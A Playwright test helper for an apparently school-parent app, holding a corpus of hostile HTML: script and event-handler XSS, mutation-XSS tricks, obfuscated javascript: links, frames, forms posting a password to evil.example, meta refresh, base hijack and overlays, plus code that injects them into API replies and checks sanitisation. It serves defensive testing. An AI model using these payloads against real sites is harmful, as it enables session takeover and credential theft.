import { Locator, Page, Route, expect } from '@playwright/test';
import { apiBase } from './helpers';

// HTML that a school server might send, written to take over the app: scripts, handlers,
// script addresses in every spelling, frames, plug-ins, forms, image maps, page-wide tags and
// overlays.
// Every payload that could run sets `window.__pwned` to its own name, so a test that finds
// it set knows which one got through. The module also carries the watch and the checks that
// every screen showing server HTML shares; a new screen adds a row to the table of the test.

/** How a payload shows that it is live, in a page that does not purify it. */
export type Proof =
  /** It sets `__pwned` by itself once it is parsed (or its picture fails). */
  | 'runs'
  /** It sets `__pwned` when its link is tapped. */
  | 'tap'
  /**
   * It takes the app elsewhere: to `https://evil.example/<its name>`, in the page or in a new
   * one, by itself or when `selector` (a picture, a button) is tapped.
   */
  | 'navigates'
  /** Its dangerous element (`selector`) is in the page. */
  | 'element'
  /** An element of it lays itself over the page (a fixed or sticky position). */
  | 'overlay';

export interface HostilePayload {
  name: string;
  html: string;
  proof: Proof;
  /** For `element`: what shows the payload is there. For `navigates`: what is tapped, if anything. */
  selector?: string;
}

/** Sets the sentinel; as a `javascript:` address it yields nothing, so the page is not replaced by its value. */
const pwn = (name: string) => `void(window.__pwned='${name}')`;

/** A link to a script address, spelt after `scheme` (the script itself is the same in every spelling). */
const scriptLink = (name: string, scheme: string, text: string): HostilePayload => ({
  name,
  html: `<a class="hostile" href="${scheme}${pwn(name)}">${text}</a>`,
  proof: 'tap',
});

/** The one web address in the content (the app may open it in the browser): the control that taps work. */
export const SAFE_LINK = 'https://school.example/safe-link';

/** Where a `navigates` payload takes the app. */
export const EVIL_ORIGIN = 'https://evil.example';
const away = (name: string) => `${EVIL_ORIGIN}/${name}`;

/** A picture to tap (a 1 x 1 GIF, drawn at the size its element asks). */
const PICTURE = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';

/** A picture whose whole face is a link of an image map, opened as `target` says. */
const imageMap = (name: string, target = ''): HostilePayload => ({
  name,
  html:
    `<img src="${PICTURE}" width="120" height="40" alt="${name}" usemap="#${name}">` +
    `<map name="${name}"><area shape="default" href="${away(name)}"${target ? ` target="${target}"` : ''} alt="${name}"></map>`,
  proof: 'navigates',
  selector: 'img[usemap]',
});

export const HOSTILE: HostilePayload[] = [
  { name: 'script', html: `<script>${pwn('script')}</script>`, proof: 'runs' },
  { name: 'img-onerror', html: `<img src="x-no-such" onerror="${pwn('img-onerror')}">`, proof: 'runs' },
  { name: 'svg-onload', html: `<svg onload="${pwn('svg-onload')}"><circle r="4"></circle></svg>`, proof: 'runs' },
  { name: 'svg-script', html: `<svg><script>${pwn('svg-script')}</script></svg>`, proof: 'runs' },
  {
    name: 'details-ontoggle',
    html: `<details open ontoggle="${pwn('details-ontoggle')}"><summary>more</summary>x</details>`,
    proof: 'runs',
  },
  {
    name: 'video-source-onerror',
    html: `<video><source src="x-no-such" onerror="${pwn('video-source-onerror')}"></video>`,
    proof: 'runs',
  },
  {
    name: 'iframe-srcdoc',
    html: `<iframe srcdoc="<script>void(parent.__pwned='iframe-srcdoc')</script>"></iframe>`,
    proof: 'runs',
  },
  {
    // Closes the style element early in one parser and not in the other (an old mutation trick).
    name: 'mutation',
    html: `<svg></p><style><a id="</style><img src=x-no-such onerror=${pwn('mutation')}>">`,
    proof: 'runs',
  },
  {
    name: 'noscript-mutation',
    html: `<noscript><p title="</noscript><img src=x-no-such onerror=${pwn('noscript-mutation')}>"></noscript>`,
    proof: 'runs',
  },
  scriptLink('javascript-link', 'javascript:', 'javascript link'),
  scriptLink('javascript-link-cased', ' JaVaScRiPt:', 'cased link'),
  scriptLink('javascript-link-entities', 'jav&#x61;script&#58;', 'entity link'),
  scriptLink('javascript-link-tab', 'java&#x09;script:', 'tab link'),
  {
    name: 'svg-link',
    html: `<svg width="90" height="20"><a href="javascript:${pwn('svg-link')}"><text x="0" y="15">svg link</text></a></svg>`,
    proof: 'tap',
  },
  {
    name: 'svg-xlink-link',
    html: `<svg width="90" height="20"><a xlink:href="javascript:${pwn('svg-xlink-link')}"><text x="0" y="15">xlink</text></a></svg>`,
    proof: 'tap',
  },
  imageMap('image-map'),
  imageMap('image-map-blank', '_blank'),
  {
    // A web address, with a handler: the tap may open the address, the handler must not run.
    name: 'onclick-link',
    html: `<a class="hostile" href="${SAFE_LINK}" target="_blank" onclick="${pwn('onclick-link')}">safe link</a>`,
    proof: 'tap',
  },
  {
    name: 'data-link',
    html: `<a class="hostile" href="data:text/html,<script>alert(1)</script>">data link</a>`,
    proof: 'element',
    selector: 'a[href^="data:"]',
  },
  {
    name: 'vbscript-link',
    html: `<a class="hostile" href="vbscript:msgbox(1)">vbscript link</a>`,
    proof: 'element',
    selector: 'a[href^="vbscript:"]',
  },
  {
    name: 'protocol-relative-link',
    html: `<a class="hostile" href="//evil.example/away">elsewhere</a>`,
    proof: 'element',
    selector: 'a[href^="//"]',
  },
  {
    name: 'iframe',
    html: `<iframe src="https://evil.example/frame"></iframe>`,
    proof: 'element',
    selector: 'iframe',
  },
  {
    name: 'object',
    html: `<object data="data:text/html,<script>alert(1)</script>"></object>`,
    proof: 'element',
    selector: 'object',
  },
  {
    name: 'embed',
    html: `<embed src="data:text/html,<script>alert(1)</script>">`,
    proof: 'element',
    selector: 'embed',
  },
  {
    name: 'link-ping',
    html: `<a class="hostile" href="${SAFE_LINK}" ping="${away('link-ping')}">pinged link</a>`,
    proof: 'element',
    selector: 'a[ping]',
  },
  {
    name: 'form',
    html: `<form action="${away('form')}" method="post"><input name="password" placeholder="Password"><button>Sign in again</button></form>`,
    proof: 'navigates',
    selector: 'button',
  },
  {
    name: 'submit-input',
    html: `<form action="${away('submit-input')}"><input type="submit" value="Send"></form>`,
    proof: 'navigates',
    selector: 'input',
  },
  {
    name: 'image-input',
    html: `<form action="${away('image-input')}"><input type="image" src="${PICTURE}" width="60" height="20" alt="Send"></form>`,
    proof: 'navigates',
    selector: 'input',
  },
  {
    name: 'button-formaction',
    html: `<form action="${SAFE_LINK}"><button formaction="${away('button-formaction')}">send</button></form>`,
    proof: 'navigates',
    selector: 'button',
  },
  {
    name: 'formaction',
    html: `<button formaction="javascript:${pwn('formaction')}">send</button><input type="image" formaction="https://evil.example/">`,
    proof: 'element',
    selector: '[formaction]',
  },
  {
    name: 'meta-refresh',
    html: `<meta http-equiv="refresh" content="0;url=${away('meta-refresh')}">`,
    proof: 'navigates',
  },
  {
    // Every relative address of the app would resolve there too.
    name: 'base',
    html: `<base href="${EVIL_ORIGIN}/"><a href="base">relative link</a>`,
    proof: 'navigates',
    selector: 'a',
  },
  {
    name: 'style-sheet',
    html: `<style>ion-app{display:none!important}</style><link rel="stylesheet" href="https://evil.example/x.css">`,
    proof: 'element',
    selector: 'style, link',
  },
  {
    name: 'fixed-overlay',
    html: `<div class="hostile-overlay" style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.6)"><a href="${SAFE_LINK}">Your session ended: sign in here</a></div>`,
    proof: 'overlay',
  },
  {
    name: 'fixed-overlay-loud',
    html: `<div style="POSITION: FIXED !important; top:0; left:0; width:100vw; height:100vh; z-index:99999">overlay</div>`,
    proof: 'overlay',
  },
  {
    name: 'sticky-overlay',
    html: `<div style="position: sticky; top: 0; height: 100vh; z-index: 99999">sticky</div>`,
    proof: 'overlay',
  },
  {
    // Absolute positions stay (school layouts use them), but only inside the content's own box:
    // this one would otherwise spread over the whole screen below the header (the card's title,
    // the sign button) and must be neither drawn nor hit outside the content.
    name: 'absolute-cover',
    html: `<div class="hostile-absolute" style="position:absolute;top:0;left:0;width:100%;height:100%;z-index:99999;background:rgba(200,0,0,.6)">cover</div>`,
    proof: 'overlay',
  },
];

/** The text that opens the corpus, for waiting until it is shown. */
export const CORPUS_MARK = 'Hostile corpus';

/**
 * Every payload in one piece of content, between plain paragraphs and with the safe link. It
 * opens with a short payload, so that a screen showing only its first 50 characters (a bookmark
 * of a message) still gets one.
 */
export function hostileContent(): string {
  return [
    `<img src=x onerror="${pwn('lead')}">`,
    `<p>${CORPUS_MARK}</p>`,
    ...HOSTILE.map((payload) => `<div data-payload="${payload.name}">${payload.html}</div>`),
    `<p><a class="safe" href="${SAFE_LINK}">${SAFE_LINK}</a></p>`,
  ].join('\n');
}

/**
 * A title, as list rows show them (as HTML): links, the payloads that need no tap and a form, then
 * the usual text. The noscript trick comes last: an element it leaves open swallows what follows.
 */
export function hostileTitle(title: string): string {
  const named = (name: string) => HOSTILE.find((p) => p.name === name)!.html;
  const runs = HOSTILE.filter((p) => p.proof === 'runs' && p.name !== 'noscript-mutation').map((p) => p.html);
  return [
    named('javascript-link'),
    '<a href="https://evil.example/title">!</a>',
    ...runs,
    named('form'),
    ` ${title}`,
    named('noscript-mutation'),
  ].join('');
}

// ---- feeding it through the app --------------------------------------------------------------

/** The lists of records in API replies whose entries carry a title and HTML content. */
const LISTS = ['ntc', 'msg', 'news', 'rows', 'hwk', 'lve'];
const SINGLE = ['row', 'rowCopy'];

/** Puts the corpus into every notice, message, news, homework and leave record of an API reply (in place). */
export function poison(reply: any): void {
  if (!reply || typeof reply !== 'object') return;
  const records: any[] = [];
  // A sync's or fetch's reply holds its lists at the top or in `student`; a sign-in's, in each child.
  const children: unknown[] = Array.isArray(reply.user?.students) ? reply.user.students : [];
  for (const holder of [reply, reply.student, ...children]) {
    if (!holder || typeof holder !== 'object') continue;
    for (const key of LISTS) if (Array.isArray(holder[key])) records.push(...holder[key]);
    for (const key of SINGLE) if (holder[key] && typeof holder[key] === 'object') records.push(holder[key]);
  }
  for (const record of records) {
    if (!record || typeof record !== 'object') continue;
    if (typeof record.content === 'string') record.content = hostileContent();
    if (typeof record.title === 'string') record.title = hostileTitle(record.title);
  }
}

/**
 * From now on, every API reply of the page that holds notices, messages or news carries the
 * corpus in their titles and content, as if the school server had sent it.
 */
export async function poisonReplies(page: Page): Promise<void> {
  await page.route(`${apiBase}/api/parent/**`, async (route: Route) => {
    const response = await route.fetch();
    let reply: unknown;
    try {
      reply = await response.json();
    } catch {
      return route.fulfill({ response });
    }
    poison(reply);
    await route.fulfill({ response, json: reply });
  });
}

// ---- watching what it does -----------------------------------------------------------------

export interface HostileWatch {
  /** Messages of browser dialogs (alert, confirm, prompt), each dismissed. */
  dialogs: string[];
  /** Addresses the main frame went to after the app had loaded. */
  navigations: string[];
  /** Addresses of pages opened other than through `window.open`. */
  popups: string[];
}

/**
 * Watches the page for what hostile content could do: dialogs, navigations and new pages; and
 * replaces `window.open` (through which the app opens the browser on the web) by a recorder,
 * read with `openedAddresses`. Call before the app is opened.
 */
export async function watchHostile(page: Page): Promise<HostileWatch> {
  const watch: HostileWatch = { dialogs: [], navigations: [], popups: [] };
  await page.addInitScript(() => {
    const opened: string[] = [];
    (window as any).__opened = opened;
    window.open = ((url?: string | URL) => {
      opened.push(String(url ?? ''));
      return null;
    }) as typeof window.open;
  });
  page.on('dialog', (dialog) => {
    watch.dialogs.push(`${dialog.type()}: ${dialog.message()}`);
    void dialog.dismiss().catch(() => undefined);
  });
  let loaded = false;
  page.on('load', () => (loaded = true));
  page.on('framenavigated', (frame) => {
    if (loaded && frame === page.mainFrame()) watch.navigations.push(frame.url());
  });
  page.context().on('page', (other) => watch.popups.push(other.url()));
  return watch;
}

/** What the app asked `window.open` to open, in order. */
export const openedAddresses = (page: Page): Promise<string[]> =>
  page.evaluate(() => [...((window as any).__opened ?? [])]);

/** Waits until every picture and media element in `scope` has loaded or failed, and two frames more. */
export async function contentSettled(scope: Locator): Promise<void> {
  await expect
    .poll(() =>
      scope.evaluateAll((roots) =>
        roots.every((root) =>
          [...root.querySelectorAll('img, video, audio')].every((element) =>
            element instanceof HTMLImageElement
              ? element.complete
              : (element as HTMLMediaElement).networkState !== HTMLMediaElement.NETWORK_LOADING,
          ),
        ),
      ),
    )
    .toBe(true);
  await scope
    .page()
    .evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
}

/**
 * Taps every link and image-map area inside `scope` (each shown server text), as a parent
 * would, then lets its handlers run.
 */
export async function tapEveryLink(scope: Locator): Promise<number> {
  const links = scope.locator('a, area');
  const total = await links.count();
  for (let i = 0; i < total; i++) {
    // A DOM click: some links have no box to tap (inside SVG, inside a clamped title), and a
    // click on a link does what a tap does.
    await links.nth(i).evaluate((link) => {
      if (link instanceof HTMLElement) link.click();
      else link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    });
  }
  await scope
    .page()
    .evaluate(() => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))));
  return total;
}

/** What is left of the corpus inside `scope` that should not be: dangerous elements, attributes and styles. */
export function leftovers(scope: Locator): Promise<string[]> {
  return scope.evaluateAll((roots) => {
    const found: string[] = [];
    const describe = (element: Element) => `<${element.tagName.toLowerCase()}>`;
    for (const root of roots) {
      for (const element of root.querySelectorAll(
        'script, iframe, frame, frameset, object, embed, form, input, button, textarea, select, meta, base, link, style, area',
      )) {
        found.push(`element ${describe(element)}`);
      }
      for (const element of root.querySelectorAll('*')) {
        for (const attribute of element.attributes) {
          const name = attribute.name.toLowerCase();
          // As an address parser reads it: without spaces and control characters.
          const value = [...attribute.value]
            .filter((c) => c.charCodeAt(0) > 0x20)
            .join('')
            .toLowerCase();
          if (name.startsWith('on')) found.push(`handler ${name} on ${describe(element)}`);
          if (['srcdoc', 'formaction', 'usemap', 'ping'].includes(name)) found.push(`${name} on ${describe(element)}`);
          if (/(^|:)(href|src|action|data)$/.test(name) && /^(javascript|vbscript|data):/.test(value)) {
            if (!(name === 'src' && element.tagName === 'IMG' && value.startsWith('data:image/'))) {
              found.push(`${name}="${value.slice(0, 30)}" on ${describe(element)}`);
            }
          }
        }
        const position = getComputedStyle(element).position;
        if (position === 'fixed' || position === 'sticky') found.push(`${position} position on ${describe(element)}`);
      }
    }
    return found;
  });
}

/**
 * The screen's own parts (its header, and a detail card's title above the content) that shown
 * HTML lies over at their middle, described; empty when none is covered.
 */
export function coveredParts(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const screens = document.querySelectorAll('ion-nav > .ion-page:not(.ion-page-hidden)');
    const screen = screens[screens.length - 1];
    const parts = [screen?.querySelector('ion-header'), screen?.querySelector('.card > .title')];
    const covered: string[] = [];
    for (const part of parts) {
      if (!part) continue;
      part.scrollIntoView({ block: 'center' });
      const box = part.getBoundingClientRect();
      const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      if (hit && !part.contains(hit))
        covered.push(`${part.tagName.toLowerCase()} under <${hit.tagName.toLowerCase()}>`);
    }
    return covered;
  });
}

/** Page-wide: no frame, plug-in or page-wide tag from the content anywhere, and the document's base is the app's. */
export function pageLeftovers(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found = [...document.querySelectorAll('iframe, frame, frameset, object, embed, meta[http-equiv]')].map(
      (element) => `element <${element.tagName.toLowerCase()}>`,
    );
    for (const base of document.querySelectorAll('base')) {
      if (new URL(base.href).origin !== location.origin) found.push(`base ${base.href}`);
    }
    if (new URL(document.baseURI).origin !== location.origin) found.push(`document base ${document.baseURI}`);
    return found;
  });
}
